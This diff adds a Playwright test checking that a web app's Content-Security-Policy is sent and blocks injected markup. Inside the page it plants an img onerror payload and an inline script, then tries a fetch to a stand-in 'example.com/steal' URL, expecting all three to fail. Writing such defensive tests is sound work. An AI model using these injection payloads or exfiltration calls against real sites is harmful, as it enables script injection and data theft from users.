@@ -1,0 +1,43 @@
+import { expect, resetServerBeforeEach, signIn, test, visiblePage } from './fixtures'
+import { API, HOME } from './routes'
+
+// The page's Content-Security-Policy: the app works under it, and markup that slipped past the sanitizer
+// runs no script and reaches no other host.
+
+resetServerBeforeEach()
+
+test('the built page sends its policy and runs no injected script', async ({ page, request }) => {
+  const violations: string[] = []
+  page.on('console', (m) => {
+    if (/Content Security Policy/i.test(m.text())) violations.push(m.text())
+  })
+  await signIn(page, request)
+  const answer = await page.goto('/')
+  const header = answer?.headers()['content-security-policy'] ?? ''
+  expect(header).toContain("script-src 'self'")
+  expect(header).toContain(API)
+  await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveCount(1)
+  await expect(visiblePage(page)).toHaveAttribute('data-route', HOME)
+  // The home tab's pictures come from the API host's uploads.
+  await expect(visiblePage(page).getByRole('button', { name: '随想' })).toBeVisible()
+  expect(violations).toEqual([])
+
+  const ran = await page.evaluate(async () => {
+    const w = window as unknown as Record<string, unknown>
+    const box = document.createElement('div')
+    box.innerHTML = '<img src="x" onerror="window.__inj = 1">'
+    document.body.appendChild(box)
+    const s = document.createElement('script')
+    s.textContent = 'window.__inj = 2'
+    document.body.appendChild(s)
+    await new Promise((r) => setTimeout(r, 300))
+    let reached = true
+    try {
+      await fetch('https://example.com/steal', { mode: 'no-cors' })
+    } catch {
+      reached = false
+    }
+    return { injected: w.__inj ?? null, reached }
+  })
+  expect(ran).toEqual({ injected: null, reached: false })
+})
